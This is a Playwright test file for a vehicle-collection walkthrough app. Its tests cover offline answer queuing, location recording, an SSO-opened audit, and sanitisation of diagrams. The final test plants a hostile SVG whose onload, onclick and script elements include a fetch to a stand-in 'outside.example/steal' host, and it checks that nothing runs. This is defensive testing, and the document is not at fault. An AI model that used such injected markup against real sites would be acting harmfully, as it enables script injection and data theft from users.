/*
 * Conducts whole visits and audits through the walkthrough page and compares what the page shows
 * with what the case server logged. The main test answers every step offline, goes back online and
 * expects the queued answers to arrive once and in order. Others cover recording of positions,
 * refusal when a position is required but unavailable, and an audit opened from a sign-on link.
 * The last puts hostile markup into the diagrams and expects it to be shown without running or
 * loading anything.
 */
import { CaseServerProcess } from '../case-server/src/testing/case-server.process';
import { expect, test } from './support/fixtures';
import { expectNoticeInView } from './support/notices';
import { DemoUsers, TEST_MFA_CODE } from './support/demo-users';
import { alert, signIn, signOnValue } from './support/login';
import { documentationScreenshot } from './support/screenshots';
import {
  beginVisit,
  CURRENT_STORYBOARD,
  FULL_CASE,
  openCase,
  signOnPad,
  STEP,
  walkthroughPage,
  walkToDamage,
} from './support/walkthrough';
import { expectAccessible } from './support/accessibility';

/**
 * An entry of the server's request log. A lower seq means the request was logged earlier, which is
 * how one test proves that an answer precedes its position.
 */
interface LoggedRequest {
  seq: number;
  method: string;
  path: string;
  body?: Record<string, unknown>;
}

const NORTHGATE_CASE = { id: 3026, reference: 98001 };
const AUDIT = { id: 801, storyboard: 701 };
const ZERO_UUID = '00000000-0000-0000-0000-000000000000';

/**
 * Fetches the log afresh on each call, so it can be polled, and keeps the server's order. The path
 * is matched by substring: '/values' finds the answers of any visit.
 */
async function requests(caseServer: CaseServerProcess, method: string, pathPart: string) {
  const logged = await caseServer.control<LoggedRequest[]>('requests');
  return logged.filter((request) => request.method === method && request.path.includes(pathPart));
}

/**
 * The storyboard's number is followed by two digits for the step: storyboard 7 would give step 12
 * the id 712. Ids stay distinct while steps are below 100.
 */
const promptIdOf = (step: number) => CURRENT_STORYBOARD * 100 + step;

/**
 * Gives the local calendar day as YYYY-MM-DD, shifted by whole days. setDate rolls over month
 * ends, so an offset of 1 on 31 January gives 1 February. toISOString would use UTC and could name
 * a different day near midnight.
 */
function isoDay(offset = 0): string {
  const day = new Date();
  day.setDate(day.getDate() + offset);
  const pad = (n: number) => String(n).padStart(2, '0');
  return `${day.getFullYear()}-${pad(day.getMonth() + 1)}-${pad(day.getDate())}`;
}

test.describe('walkthrough page', () => {
  test('conducts the demo visit offline to its end, and the server receives every answer once, in order', async ({
    page,
    context,
    appUrl,
    caseServer,
  }) => {
    test.setTimeout(180_000);
    await signIn(page, appUrl, DemoUsers.agent);
    await openCase(page, FULL_CASE.reference);
    await beginVisit(page);
    const walk = walkthroughPage(page);
    await expect(walk.root.getByTestId('title')).toHaveText('Conduct Visit');
    // The visit itself must have reached the server before the connection is cut, so that only the
    // answers are left to be queued.
    await expect
      .poll(async () => (await requests(caseServer, 'POST', `/jobs/${FULL_CASE.id}/visits`)).length)
      .toBe(1);
    // Everything answered from here until the connection is restored has to be kept on the device.
    await context.setOffline(true);

    // The calls below name the step that should follow, except where an answer is to be refused or
    // the walk ends.
    await walk.ok(STEP.safety, STEP.present);
    await expect(walk.card(STEP.client).getByTestId('lock')).toBeVisible();
    await expect(walk.card(STEP.jobType).getByTestId('lock')).toBeVisible();
    await walk.option(STEP.present, 'Yes', STEP.identity);
    await walk.choose(STEP.identity, ['Driving licence'], STEP.mobile);
    await expect(walk.card(STEP.mobile).getByTestId('entry').locator('input')).toHaveValue(
      '07700 900321',
    );
    await walk.ok(STEP.mobile, STEP.landline);
    await walk.ok(STEP.landline, STEP.email);
    await walk.ok(STEP.email, STEP.phone);
    await walk.ok(STEP.phone, STEP.address);
    await walk.ok(STEP.address, STEP.delivery);
    await walk.ok(STEP.delivery, STEP.employer);
    await walk.ok(STEP.employer, STEP.employerAddress);
    await walk.ok(STEP.employerAddress, STEP.registration);
    await walk.ok(STEP.registration, STEP.handOver);
    await walk.option(STEP.handOver, 'Yes', STEP.mot);
    await documentationScreenshot(page, 'walkthrough-visit');
    await expectAccessible(page);

    // The chooser is worked by hand here because the disabled option can be examined only while
    // the dialog is open.
    await walk.card(STEP.mot).getByTestId('choice').click();
    await expect(
      page.locator('ion-alert').getByRole('radio', { name: 'No valid MOT' }),
    ).toBeDisabled();
    await page.locator('ion-alert').getByRole('radio', { name: 'Valid MOT seen' }).click();
    const motChooser = alert(page);
    await motChooser.press('OK');
    await motChooser.expectGone();
    await expect(walk.card(STEP.serviceHistory)).toBeVisible();
    await walk.choose(STEP.serviceHistory, ['Lost'], STEP.v5);
    await walk.choose(STEP.v5, ['Handed over'], STEP.odometer);

    // An odometer reading above the limit is refused: the message appears and the photo card does
    // not. Entering 52000 then clears the message and lets the walk go on.
    await walk.enter(STEP.odometer, '1000000');
    await walk.ok(STEP.odometer);
    await expect(walk.validation(STEP.odometer)).toHaveText('The number must be less than 999999');
    await expect(walk.card(STEP.odometerPhoto)).toHaveCount(0);
    await walk.enter(STEP.odometer, '52000');
    await walk.ok(STEP.odometer, STEP.odometerPhoto);
    await expect(walk.validation(STEP.odometer)).toHaveCount(0);

    // A browser cannot take the photograph, yet the step counts as answered and the next card
    // appears. Its answer is looked up in the server's log at the end.
    await walk.card(STEP.odometerPhoto).getByTestId('capture').click();
    await expectNoticeInView(page, 'Skipping photo CAPTURE when running in web browser');
    await expect(walk.card(STEP.checks)).toBeVisible();

    // Two options are chosen but the mandatory third is missing, so the step is refused until it
    // is added below.
    await walk.choose(STEP.checks, ['Fuel level noted', 'Tyres checked']);
    await expect(walk.validation(STEP.checks)).toHaveText(
      "'Personal items removed' must be among the chosen options",
    );
    await walk.choose(STEP.checks, ['Personal items removed'], STEP.damage, true);

    // Saving the diagram without a mark, and then the basket as it stands, is enough to answer
    // both steps.
    await walk.card(STEP.damage).getByTestId('edit').click();
    await page.locator('page-edit-annotation').getByTestId('save').click();
    await expect(walk.card(STEP.basket)).toBeVisible();
    await walk.card(STEP.basket).getByTestId('edit').click();
    await page.locator('page-edit-repair-basket').getByTestId('save').click();
    await expect(walk.card(STEP.total)).toBeVisible();
    // No amount is expected here, just the format: digits, a point and two decimals, such as
    // 335.00.
    await expect(walk.card(STEP.total).getByTestId('entry').locator('input')).toHaveValue(
      /^\d+\.\d\d$/,
    );
    await walk.ok(STEP.total, STEP.destination);
    await walk.choose(STEP.destination, ['Midlands Vehicle Auctions, Coventry'], STEP.collected);

    // Tomorrow is refused and today accepted. Both are worked out when the test runs, so the limit
    // holds on whatever day that is.
    await walk.enter(STEP.collected, isoDay(1));
    await walk.ok(STEP.collected);
    await expect(walk.validation(STEP.collected)).toContainText('must not be after');
    await walk.enter(STEP.collected, isoDay(0));
    await walk.ok(STEP.collected, STEP.complaint);
    await walk.ok(STEP.complaint, STEP.customerSignature);

    await walk.card(STEP.customerSignature).getByTestId('capture').click();
    await signOnPad(page);
    await expect(walk.card(STEP.customerSignature).getByTestId('picture')).toHaveAttribute(
      'src',
      /^data:image\/png;base64,/,
    );
    // The customer's signature locks the answers given before it: the registration card loses its
    // OK button. The signature itself stays open until the agent has signed.
    await expect(walk.card(STEP.registration).getByTestId('lock')).toBeVisible();
    await expect(walk.card(STEP.registration).getByTestId('ok')).toHaveCount(0);
    await expect(walk.card(STEP.customerSignature).getByTestId('lock')).toHaveCount(0);
    await walk.card(STEP.agentSignature).getByTestId('capture').click();
    await signOnPad(page);
    await expect(walk.card(STEP.customerSignature).getByTestId('lock')).toBeVisible();
    // The local build is a development one, in which anyone may lift a lock.
    await walk.card(STEP.registration).getByTestId('lock').click();
    // The OK button coming back shows that the lock was really lifted. The card is not answered
    // again, so no second answer for it is expected in the log.
    await expect(walk.card(STEP.registration).getByTestId('ok')).toBeVisible();
    await walk.card(STEP.receiverSignature).getByTestId('capture').click();
    await signOnPad(page);
    await expect(walk.card(STEP.recordingComment)).toBeVisible();
    await walk.ok(STEP.recordingComment, STEP.stopRecording);
    await walk.ok(STEP.stopRecording, STEP.stop);
    await walk.ok(STEP.stop);
    await expect(walk.root.getByTestId('close')).toHaveText('Close Visit');
    // The path is a list of prompt ids. It is read before the visit is closed, to serve both as
    // the expected order of sending and for comparison with the reopened visit.
    const answeredPath = await walk.path();

    await context.setOffline(false);
    // These three prompts are on the path but are not expected among the posted values, so they
    // are left out before comparing.
    const implicit = [promptIdOf(1), promptIdOf(11), promptIdOf(12)];
    const expected = answeredPath.filter((id) => !implicit.includes(id));
    // Waits up to 20 seconds for the queue to empty. Accepting more than the expected number lets
    // a duplicate through to the exact comparison below, which then shows which prompt was
    // repeated.
    await expect
      .poll(async () => (await requests(caseServer, 'POST', '/values')).length, { timeout: 20_000 })
      .toBeGreaterThanOrEqual(expected.length);
    const sent = (await requests(caseServer, 'POST', '/values')).map(
      (request) => request.body?.['promptId'],
    );
    // Failed answers were kept on the device and never sent; each accepted one went once, in order.
    expect(sent).toEqual(expected);
    const photograph = await requests(caseServer, 'POST', '/values');
    // toMatchObject compares the value alone and ignores the other fields of the answer.
    expect(
      photograph.find((each) => each.body?.['promptId'] === promptIdOf(STEP.odometerPhoto))?.body,
    ).toMatchObject({
      value: ZERO_UUID,
    });

    await walk.root.getByTestId('close').click();
    await expect(walk.root).toHaveCount(0);
    // The visit just closed is taken to be the last card, and a summary other than "In progress"
    // confirms that it ended.
    const closed = page.locator('page-view-job').getByTestId('visit-card').last();
    await expect(closed.getByTestId('visit-summary')).not.toHaveText('In progress');
    await closed.click();
    await expect(walk.root.getByTestId('close')).toBeVisible();
    const reopenedPath = await walk.path();
    // Reopening must restore the same prompts in the same order as before closing.
    expect(reopenedPath).toEqual(answeredPath);
  });

  test('records the position of each answer when the device gives it', async ({
    page,
    context,
    appUrl,
    caseServer,
  }) => {
    // Permission and position are set before the app opens, so they are already there when the
    // first step is answered.
    await context.grantPermissions(['geolocation']);
    await context.setGeolocation({ latitude: 52.4598, longitude: -1.9472, accuracy: 15 });
    await signIn(page, appUrl, DemoUsers.agent);
    await openCase(page, FULL_CASE.reference);
    await beginVisit(page);
    const walk = walkthroughPage(page);
    await walk.ok(STEP.safety, STEP.present);
    // One answered step must produce one position, no more.
    await expect
      .poll(async () => (await requests(caseServer, 'POST', '/locations/')).length)
      .toBe(1);
    const [location] = await requests(caseServer, 'POST', '/locations/');
    // The closing $ makes the path end with this prompt's id, so a longer id starting with the
    // same digits would not match.
    expect(location.path).toMatch(new RegExp(`/locations/${promptIdOf(STEP.safety)}$`));
    expect(location.body).toMatchObject({ latitude: 52.4598, longitude: -1.9472, accuracy: 15 });
    const [answer] = (await requests(caseServer, 'POST', '/values')).filter(
      (each) => each.body?.['promptId'] === promptIdOf(STEP.safety),
    );
    // The server must know the answer before it receives the position belonging to it.
    expect(answer.seq).toBeLessThan(location.seq);
  });

  test('leaves with "Location Required" when the coordinator requires positions and the device refuses', async ({
    page,
    appUrl,
  }) => {
    await signIn(page, appUrl, DemoUsers.agentWithSecondFactor);
    const code = alert(page);
    await code.type(TEST_MFA_CODE);
    await code.press('OK');
    await openCase(page, NORTHGATE_CASE.reference);
    await beginVisit(page);
    // This test grants no geolocation permission, so the device refuses the position as soon as
    // the visit begins.
    const refusal = alert(page);
    await refusal.expectText('Location Required');
    await refusal.expectText('Location recording is required while conducting this Visit');
    // The walkthrough must already be gone while the message is still showing; pressing OK merely
    // dismisses it.
    await expect(page.locator('page-edit-walkthrough')).toHaveCount(0);
    await expect(page.locator('page-view-job')).toBeVisible();
    await refusal.press('OK');
  });

  test('opens an audit from its sign-on link as the only page, scoring it as it is answered', async ({
    page,
    appUrl,
  }) => {
    // The sign-on value carries the action and its parameters, so the link leads straight to the
    // audit. It is encoded for the address because characters such as + or & would otherwise
    // change meaning there.
    const sso = signOnValue(DemoUsers.coordinator, appUrl, {
      action: 'edit-quality-assurance-audit',
      parameters: { job: FULL_CASE.id, qualityAssuranceAudit: AUDIT.id },
    });
    await page.goto(`${appUrl}?sso=${encodeURIComponent(sso)}`);
    // The audit follows its own storyboard, so its number is passed explicitly.
    const walk = walkthroughPage(page, AUDIT.storyboard);
    await expect(walk.root.getByTestId('title')).toHaveText('Conduct Audit');
    const badge = walk.root.getByTestId('audit-score');
    await walk.ok(1, 2);
    await expect(badge).toHaveText('100%');
    // Each "No" here costs ten points: 100% falls to 90% and then to 80%.
    await walk.option(2, 'No', 3);
    await expect(badge).toHaveText('90%');
    await walk.option(3, 'No', 4);
    await expect(badge).toHaveText('80%');
    await walk.option(4, 'Yes', 5);
    // Answers steps 5, 6 and 7, naming 6, 7 and 8 as the ones to follow.
    for (const step of [5, 6, 7]) await walk.option(step, 'Yes', step + 1);
    await walk.ok(8, 9);
    await walk.choose(9, ['Refer to manager'], 10);
    // Referring the audit to a manager empties the score badge.
    await expect(badge).toHaveText('');
    await walk.ok(10);
    await expect(walk.root.getByTestId('prompt-card')).toHaveCount(10);
    // The audit is the only page opened by the link, so it offers neither a close nor a back
    // button even when complete.
    await expect(walk.root.getByTestId('close')).toHaveCount(0);
    await expect(walk.root.getByTestId('back')).toHaveCount(0);
  });

  test.describe(() => {
    test.use({ hostileMarkup: true });

    test('shows a hostile diagram as a picture: its script never runs and nothing outside is loaded', async ({
      page,
      appUrl,
    }) => {
      const outside: string[] = [];
      // Notes each request to the outside host and aborts it, so the test never depends on the
      // network.
      await page.route('http://outside.example/**', (route) => {
        outside.push(route.request().url());
        return route.abort();
      });
      // Each way of running script leaves its own number in window.hostile: 1 from onload, 2 from
      // the script element and 3 from the click handler. A failure therefore hints at which one
      // ran.
      const hostile =
        '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="300" height="600" onload="window.hostile=1">' +
        '<script>window.hostile=2;fetch("http://outside.example/steal")</script>' +
        '<image href="http://outside.example/pixel.png" width="10" height="10"/>' +
        '<rect width="300" height="600" fill="#eef" onclick="window.hostile=3"><desc>Roof</desc></rect></svg>';
      await page.route(`**/storyboards/**`, async (route) => {
        const answer = await route.fetch();
        // An answer that is not JSON becomes null, and the loop below then has nothing to go
        // through.
        const storyboard = (await answer.json().catch(() => null)) as {
          prompts?: { type: string; image?: string }[];
        } | null;
        // Only annotation prompts get the hostile diagram; pictures of other prompts are left
        // alone.
        for (const prompt of storyboard?.prompts ?? [])
          if (prompt.type === 'ANNOTATION') prompt.image = hostile;
        await route.fulfill({ response: answer, json: storyboard });
      });
      await signIn(page, appUrl, DemoUsers.agent);
      await openCase(page, FULL_CASE.reference);
      await beginVisit(page);
      const walk = walkthroughPage(page);
      await walkToDamage(walk);
      const diagram = walk.card(STEP.damage).getByTestId('diagram').locator('img');
      await expect(diagram).toBeVisible();
      // A broken image can still count as visible. A natural width above zero shows that the
      // browser decoded the diagram.
      await expect
        .poll(() => diagram.evaluate((image) => (image as HTMLImageElement).naturalWidth))
        .toBeGreaterThan(0);
      // The source still holds the outside address, so the markup was not stripped for this view.
      // Browsers neither run scripts nor fetch outside resources for an SVG shown through an img
      // element.
      await expect(diagram).toHaveAttribute('src', /outside\.example/);
      await diagram.click();
      await walk.card(STEP.damage).getByTestId('edit').click();
      const editor = page.locator('page-edit-annotation svg-annotator svg');
      await expect(editor).toBeVisible();
      // In the editor the SVG is part of the page itself, so a click handler left on this shape
      // would run here.
      await editor.locator('rect').click();
      expect(await page.evaluate(() => (window as unknown as { hostile?: number }).hostile)).toBe(
        undefined,
      );
      expect(outside).toEqual([]);
    });
  });
});
